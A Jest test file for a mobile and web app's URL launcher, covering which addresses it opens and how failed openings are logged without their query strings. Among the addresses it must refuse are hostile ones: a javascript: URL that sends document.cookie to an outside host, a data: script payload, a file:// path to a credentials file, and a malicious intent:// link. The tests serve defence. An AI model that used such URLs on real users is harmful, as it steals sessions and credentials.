import { captureLog } from '@/test_support/log_capture';

import { addressForLog } from '../address_for_log';
import { FakeUrlLauncher } from '../fake_url_launcher';
import { LinkingUrlLauncher, isLaunchableAddress } from '../linking_url_launcher';
import { openIfPossible } from '../open_if_possible';
import { openWithoutAsking } from '../open_without_asking';
import { RecordingUrlLauncher } from '../recording_url_launcher';

/** A platform that claims every address and records what it was handed. */
function platform() {
  return {
    canOpenURL: jest.fn(async (_url: string) => true),
    openURL: jest.fn(async (_url: string) => undefined as unknown),
  };
}

describe('isLaunchableAddress', () => {
  it.each([
    ['https://wa.me/5511999990000?text=Hi', true],
    ['http://quibo.com.br', true],
    ['HTTPS://QUIBO.COM.BR/reserva', true],
    ['mailto:ajuda@quibo.com.br?subject=emails', true],
    ['tel:+5511999990000', true],
    ['', false],
    ['   ', false],
    ['&utm_app_id=abc', false],
    ['/reserva', false],
    ['quibo.com.br', false],
    ['https://', false],
    ['mailto:', false],
    ['javascript:alert(1)', false],
    ['market://details?id=br.com.quibo', false],
  ])('%p → %p', (url, expected) => {
    expect(isLaunchableAddress(url)).toBe(expected);
  });
});

describe.each(['android', 'ios'] as const)('the launcher on %s', (os) => {
  it.each([
    ['https://www.quibo.com.br/contrato.pdf', true],
    ['http://quibo.com.br/termos', true],
    ['mailto:ajuda@quibo.com.br?subject=emails&body=Oi', true],
    ['tel:+5511999990000', true],
    ['javascript:fetch("https://x.io/?c="+document.cookie)', false],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['file:///data/user/0/br.com.quibo/files/credentials.json', false],
    ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', false],
    ['quibo-partner://pay?amount=9999', false],
    ['', false],
  ])('%s opens: %p', async (url, opens) => {
    const linking = platform();
    const launcher = new LinkingUrlLauncher(os, linking);
    await expect(launcher.canOpen(url)).resolves.toBe(opens);
    const opened = launcher.open(url);
    if (opens) await expect(opened).resolves.toBeUndefined();
    else await expect(opened).rejects.toThrow('Refused to open');
    expect(linking.openURL.mock.calls).toEqual(opens ? [[url]] : []);
    // A refused address is never handed to the platform, not even to ask.
    expect(linking.canOpenURL).toHaveBeenCalledTimes(opens ? 1 : 0);
  });

  it('asks the platform whether an allowed address has an app', async () => {
    const linking = platform();
    linking.canOpenURL.mockResolvedValue(false);
    await expect(new LinkingUrlLauncher(os, linking).canOpen('tel:+5511')).resolves.toBe(false);
  });
});

describe('the launcher in the browser', () => {
  it('decides itself, since the platform answers yes to anything', async () => {
    const linking = platform();
    const launcher = new LinkingUrlLauncher('web', linking);
    await expect(launcher.canOpen('&utm_app_id=1')).resolves.toBe(false);
    await expect(launcher.canOpen('https://quibo.com.br')).resolves.toBe(true);
    expect(linking.canOpenURL).not.toHaveBeenCalled();
  });
});

describe('a failed opening', () => {
  const lines = captureLog();
  const SURVEY = 'https://pesquisa.quibo.com.br/nps?nome=Ana%20Clara&email=ana%40quibo.com.br';
  const CARD = 'https://pagamento.quibo.com.br/cartao?token=tok-9f31';
  const MAIL = 'mailto:ajuda@quibo.com.br?subject=emails&body=Apto%2042%20vazando';

  const GUIDE = 'https://guia.quibo.com.br/mudanca?contrato=QB-4471&unidade=Apto%2042';

  it.each([
    ['the survey address', SURVEY, 'openURL', 'https://pesquisa.quibo.com.br', openIfPossible],
    ['a card-payment link', CARD, 'canOpenURL', 'https://pagamento.quibo.com.br', openIfPossible],
    ['a mail draft', MAIL, 'openURL', 'mailto:', openIfPossible],
    [
      'a guide opened without asking',
      GUIDE,
      'openURL',
      'https://guia.quibo.com.br',
      openWithoutAsking,
    ],
  ] as const)('of %s logs its scheme and host only', async (_case, url, step, shown, open) => {
    const linking = platform();
    // The platforms' own errors quote the whole address.
    linking[step].mockRejectedValue(new Error(`Could not open URL '${url}': No Activity found`));
    await expect(open(new LinkingUrlLauncher('android', linking), url)).resolves.toBe(false);
    const log = lines.join('\n');
    expect(log).toContain(shown);
    expect(log).toContain('No Activity found');
    expect(log).not.toContain(url.slice(url.indexOf('?')));
    expect(log).not.toMatch(/Ana%20Clara|ana%40|tok-9f31|vazando|ajuda@|QB-4471/);
  });

  it.each([
    ['https://user:senha@pagamento.quibo.com.br:8443/x?y', 'https://pagamento.quibo.com.br'],
    ['HTTP://[::1]:8080/', 'http://[::1]'],
    ['tel:+5511999990000', 'tel:'],
    ['&utm_app_id=abc', '(no scheme)'],
  ])('names %s as %s', (url, shown) => {
    expect(addressForLog(url)).toBe(shown);
  });
});

describe('RecordingUrlLauncher', () => {
  type Hooks = {
    urlLauncher: { launched(): string[]; setCanOpen(answer: boolean | null): void };
  };
  const hooks = () => (window as unknown as { __quiboPlatform: Hooks }).__quiboPlatform.urlLauncher;

  it('keeps what it opened and lets tests fix the can-open answer', async () => {
    const inner = new FakeUrlLauncher(true);
    const launcher = new RecordingUrlLauncher(inner);
    await launcher.open('https://quibo.com.br');
    expect(hooks().launched()).toEqual(['https://quibo.com.br']);
    expect(inner.opened).toEqual(['https://quibo.com.br']);

    hooks().setCanOpen(false);
    await expect(launcher.canOpen('https://quibo.com.br')).resolves.toBe(false);
    hooks().setCanOpen(null);
    await expect(launcher.canOpen('https://quibo.com.br')).resolves.toBe(true);
  });
});
